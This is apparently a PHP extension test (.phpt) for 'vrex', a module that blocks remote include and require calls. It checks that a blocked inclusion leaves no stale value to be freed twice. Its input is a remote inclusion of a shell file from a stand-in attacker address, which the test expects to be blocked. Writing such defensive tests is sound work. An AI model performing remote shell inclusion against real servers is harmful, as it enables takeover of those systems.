--TEST--
vrex: a blocked inclusion leaves its result slot empty, so the exception handler frees nothing an earlier frame left there
--EXTENSIONS--
vrex
opcache
--INI--
opcache.enable=1
opcache.enable_cli=1
--FILE--
<?php
// fill() leaves copies of $keep in the VM stack slots that the next call's
// frame reuses; the inclusion's result lies in one of them. Destroying that
// stale copy once more would free $keep under the script.
function fill(array $k) {
    $a = $k; $b = $k; $c = $k; $d = $k; $e = $k; $f = $k; $g = $k; $h = $k;
}
function inc($p) { return include $p; }
function inc_once($p) { return include_once $p; }
function req($p) { return require $p; }
function req_once($p) { return require_once $p; }
$keep = [str_repeat('v', 8)];
foreach (['inc', 'inc_once', 'req', 'req_once', 'inc'] as $fn) {
    fill($keep);
    try {
        $fn('http://198.51.100.7/shell.txt');
        echo "$fn: not blocked\n";
    } catch (Error $e) {
        echo "$fn: ", $e->getMessage(), "\n";
    }
}
debug_zval_dump($keep);
?>
--EXPECT--
inc: vrex: include blocked by rule 1001 (remote-include)
inc_once: vrex: include_once blocked by rule 1001 (remote-include)
req: vrex: require blocked by rule 1001 (remote-include)
req_once: vrex: require_once blocked by rule 1001 (remote-include)
inc: vrex: include blocked by rule 1001 (remote-include)
array(1) refcount(2){
  [0]=>
  string(8) "vvvvvvvv" refcount(1)
}
